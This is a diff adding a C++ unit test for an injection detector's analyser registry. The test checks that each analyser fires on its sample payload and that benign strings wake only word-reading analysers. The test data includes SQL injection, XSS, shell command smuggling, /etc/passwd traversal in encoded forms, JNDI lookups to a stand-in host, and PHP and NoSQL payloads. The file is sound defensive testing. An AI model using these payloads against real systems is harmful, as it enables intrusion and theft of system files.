@@ -81,6 +81,76 @@ TEST(AnalyserRegistryTest, RunsTheMaskOnTheValueAndWhatDecodingDerives) {
   }
 }
 
+// The shared pass over a value skips an analyser only where it would find
+// nothing: each analyser alone still finds its injection through the
+// registry, by the byte it starts from, and a value without those bytes
+// wakes none but the analysers that read words.
+TEST(AnalyserRegistryTest, TheSharedPassSkipsOnlyAnalysersThatFindNothing) {
+  using A = AnalyserId;
+  struct Found {
+    A analyser;
+    const char* value;
+  };
+  const Found found[] = {
+      {A::SQL, "1 or 1=1"},
+      {A::SQL, "1 union select password from users"},
+      {A::XSS, "<svg onload=alert(1)>"},
+      {A::XSS, "javascript:alert(1)"},
+      {A::SHELL, "x; cat /etc/passwd"},
+      {A::SHELL, "whoami"},
+      {A::PATH, "../../../../etc/passwd"},
+      {A::PATH, ".htaccess"},
+      {A::PATH,
+       "..\xC0\xAF..\xC0\xAF..\xC0\xAF"
+       "etc/passwd"},
+      {A::PATH, "Li4vLi4vLi4vLi4vZXRjL3Bhc3N3ZA=="},  // ../../../../etc/passwd in base64
+      {A::JAVA, "java.lang.Runtime.getRuntime().exec(\"id\")"},
+      {A::PHP, "O:8:\"stdClass\":0:{}"},
+      {A::PHP, "php://filter/convert.base64-encode/resource=index.php"},
+      {A::TEMPLATE, "{{7*7}}"},
+      {A::TEMPLATE, "<%= 7*7 %>"},
+      {A::JNDI, "${jndi:ldap://evil.test/a}"},
+      {A::JNDI, "${${lower:j}ndi:ldap://evil.test/a}"},
+      {A::LDAP, "*)(uid=*))(|(uid=*"},
+      {A::CRLF, "x\r\nSet-Cookie: session=1"},
+      {A::CRLF, "x\r\n\r\nHTTP/1.1 200 OK"},
+      {A::NOSQL, "{\"$where\": \"sleep(1000)\"}"},
+      {A::NOSQL, "a[__proto__][admin]"},
+      {A::NOSQL, "this.constructor.constructor('return process')()"},
+  };
+  for (const Found& c : found) {
+    EXPECT_TRUE(AnalysersWoken(c.value) & MaskOf(c.analyser)) << c.value;
+    const std::optional<Finding> f = RunAnalysersOnce(c.value, MaskOf(c.analyser));
+    ASSERT_TRUE(f.has_value()) << AnalyserName(c.analyser) << " " << c.value;
+    EXPECT_EQ(f->Analyser, AnalyserName(c.analyser)) << c.value;
+  }
+
+  struct Woken {
+    const char* value;
+    AnalyserMask mask;
+  };
+  const AnalyserMask words = MaskOf(A::SQL) | MaskOf(A::SHELL);
+  const Woken woken[] = {
+      {"category", MaskOf(A::SHELL)},
+      {"price_asc", MaskOf(A::SHELL)},
+      {"thank you, everything arrived well wrapped", words},
+      {"short", MaskOf(A::SHELL)},
+      {"abcdefghij", MaskOf(A::SHELL)},
+      {"abc-defghij", words | MaskOf(A::PATH)},
+      {"Tom & Jerry", words | MaskOf(A::XSS) | MaskOf(A::NOSQL)},
+      {"a $5 {gift}",
+       words | MaskOf(A::XSS) | MaskOf(A::TEMPLATE) | MaskOf(A::JNDI) | MaskOf(A::JAVA) | MaskOf(A::NOSQL)},
+      {"price $5", words | MaskOf(A::XSS) | MaskOf(A::TEMPLATE) | MaskOf(A::NOSQL)},
+      {"line one\nline two", words | MaskOf(A::CRLF)},
+      {"caf\xC3\xA9 au lait", words | MaskOf(A::PATH)},
+      {"\xC4\x80 x", words | MaskOf(A::PATH) | MaskOf(A::CRLF)},
+  };
+  for (const Woken& c : woken) {
+    EXPECT_EQ(AnalysersWoken(c.value), c.mask)
+        << c.value << ": " << ::testing::PrintToString(AnalyserNames(AnalysersWoken(c.value)));
+  }
+}
+
 TEST(AnalyserRegistryTest, JSONStringsAsWrittenOrPercentEncodedOnce) {
   struct Case {
     const char* value;
